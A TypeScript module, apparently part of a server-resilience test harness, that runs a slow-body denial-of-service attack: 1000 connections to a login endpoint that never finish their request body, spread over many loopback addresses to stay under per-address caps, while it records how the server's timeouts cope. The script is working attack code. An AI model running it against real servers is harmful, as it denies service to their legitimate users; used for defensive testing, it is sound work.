import type { Attack, Figures } from './target';
import { closeAll, openMany, served, sleep, stillOpen } from './wire';

// Connections that send their headers and never finish their body: first all from one client
// address, then spread over many, each under the per-address cap, so that only the timeouts
// can drop them.

const CONNECTIONS = 1000;
const ADDRESSES = 50;
/** Longer than the request timeout (30 s by default) and its check; the attack ends sooner. */
const LONGEST_WAIT_S = 45;

function slowBody(host: string): string {
  return [
    'POST /api/Services/Customer/customer_login HTTP/1.1',
    `Host: ${host}`,
    'Content-Type: application/x-www-form-urlencoded',
    'Content-Length: 1000',
    '',
    'email=slow',
  ].join('\r\n');
}

export const attack: Attack = {
  name: `slow bodies: ${CONNECTIONS} connections that never finish their body`,
  async run({ baseUrl }) {
    const host = new URL(baseUrl).host;
    const figures: Figures = {};

    const oneAddress = await openMany(baseUrl, CONNECTIONS, slowBody(host));
    await sleep(1000);
    figures['from one address: open after 1 s'] = stillOpen(oneAddress);
    figures['meanwhile a client of another address'] = await served(baseUrl, '127.0.0.2');
    closeAll(oneAddress);

    const spread = await openMany(
      baseUrl,
      CONNECTIONS,
      slowBody(host),
      (n) => `127.0.1.${(n % ADDRESSES) + 1}`,
    );
    const started = performance.now();
    await sleep(1000);
    figures[`from ${ADDRESSES} addresses: open after 1 s`] = stillOpen(spread);
    figures['meanwhile a new client'] = await served(baseUrl, '127.0.0.2');
    let seconds = 1;
    while (stillOpen(spread) > 0 && seconds < LONGEST_WAIT_S) {
      await sleep(1000);
      seconds = Math.round((performance.now() - started) / 1000);
      if (seconds === 15)
        figures[`from ${ADDRESSES} addresses: open after 15 s`] = stillOpen(spread);
    }
    const left = stillOpen(spread);
    figures[`from ${ADDRESSES} addresses: all closed after`] =
      left === 0 ? `${seconds} s` : `not within ${LONGEST_WAIT_S} s (${left} open)`;
    figures['afterwards a client of the first address'] = await served(baseUrl, '127.0.0.1');
    closeAll(spread);
    return figures;
  },
};
